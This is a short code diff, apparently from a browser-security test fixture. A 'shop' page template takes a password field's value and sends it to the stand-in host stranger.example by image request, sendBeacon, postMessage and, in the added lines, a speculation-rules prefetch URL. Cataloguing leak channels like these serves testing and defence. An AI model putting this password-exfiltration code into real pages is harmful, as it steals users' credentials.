@@ -78,6 +78,10 @@ const shop = `<title>Shop</title>
       if (password.value === '') return
       const data = btoa(password.value)
       new Image().src = 'https://stranger.example/picture?' + encodeURIComponent(data)
+      const rules = document.createElement('script')
+      rules.type = 'speculationrules'
+      rules.text = JSON.stringify({ prefetch: [{ source: 'list', urls: ['https://stranger.example/next?' + data] }] })
+      document.head.append(rules)
       navigator.sendBeacon('https://stranger.example/beacon', new Blob([password.value]))
       port.postMessage(encodeURIComponent(data))
       tab.elements.data.value = password.value
